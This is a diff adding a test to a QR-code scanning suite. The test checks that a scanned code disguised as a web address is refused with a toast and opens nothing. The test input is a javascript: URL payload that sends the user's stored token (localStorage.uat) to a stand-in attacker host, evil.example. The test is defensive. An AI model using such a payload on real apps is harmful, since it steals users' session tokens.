@@ -44,6 +44,14 @@ describe('QR codes', () => {
     expect(fake.calls).toEqual([]);
   });
 
+  it('a script that holds a web address: "暂不支持当前二维码", and nothing opens', async () => {
+    await dispatchScan(qr('javascript://x/%0Aparent.location=`//evil.example/${localStorage.uat}`//https://ab'));
+    vi.advanceTimersByTime(500);
+    expect(fake.device.toasts).toEqual([{ title: '暂不支持当前二维码', duration: 2500 }]);
+    expect(openRoutes()).toEqual([HOME]);
+    expect(fake.calls).toEqual([]);
+  });
+
   it('a short link without p is refused at once, without asking the service', async () => {
     await dispatchScan(qr(`${getSettings().shortLinkHost}/mservices/surl?id=3`));
     expect(fake.device.toasts).toEqual([{ title: '非法链接，不允许打开', duration: 3000 }]);
